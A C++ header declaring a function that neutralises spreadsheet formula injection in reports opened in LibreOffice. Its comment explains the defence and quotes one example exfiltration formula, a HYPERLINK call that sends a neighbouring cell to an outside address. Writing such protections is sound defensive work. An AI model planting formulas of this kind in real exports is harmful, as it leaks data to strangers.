#pragma once

#include <QString>

namespace kl {

// The report as LibreOffice's spreadsheet import may read it without making
// a formula of any text. That import reads a cell or a line beginning with
// "=" (after its leading blanks) as a formula: a name such as
// =HYPERLINK("http://…?"&B1) would carry the next cell to a stranger's
// address when the workbook is opened. A table cell whose text begins like a
// formula ("=", "+", "-", "@" before anything but a number) is given the
// text number format, which the import honours, so its text stays as it is;
// a line outside any table cell that begins with "=" gets an invisible word
// joiner before it, the only way that import keeps such a line as text.
QString officeTextCells(const QString& html);

} // namespace kl
